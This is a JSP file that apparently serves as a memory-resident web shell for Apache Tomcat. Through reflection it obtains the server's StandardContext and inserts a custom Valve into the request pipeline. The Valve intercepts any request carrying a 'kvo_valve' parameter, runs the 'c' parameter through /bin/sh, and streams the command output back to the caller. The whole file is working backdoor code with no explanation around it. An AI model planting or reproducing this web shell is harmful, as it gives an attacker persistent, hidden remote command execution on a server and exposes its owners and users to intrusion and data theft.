<%@ page import="java.io.*,java.lang.reflect.*,jakarta.servlet.*,org.apache.catalina.connector.*,org.apache.catalina.core.*,org.apache.catalina.valves.ValveBase" %>
<%!
    // The shell: a valve in the context's pipeline, ahead of the wrapper.
    public static class TraceValve extends ValveBase {
        public void invoke(Request req, Response resp) throws IOException, ServletException {
            String v = req.getParameter("kvo_valve");
            if (v == null) { getNext().invoke(req, resp); return; }
            resp.setHeader("X-Kvo-Shell", "valve:" + v);
            String c = req.getParameter("c");
            if (c != null)
                new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start()
                    .getInputStream().transferTo(resp.getOutputStream());
            else
                resp.getWriter().write("valve " + v + "\n");
        }
    }
%>
<%
    Field f = request.getClass().getDeclaredField("request");
    f.setAccessible(true);
    StandardContext ctx = (StandardContext) ((Request) f.get(request)).getContext();
    ctx.getPipeline().addValve(new TraceValve());
    out.print("injected");
%>
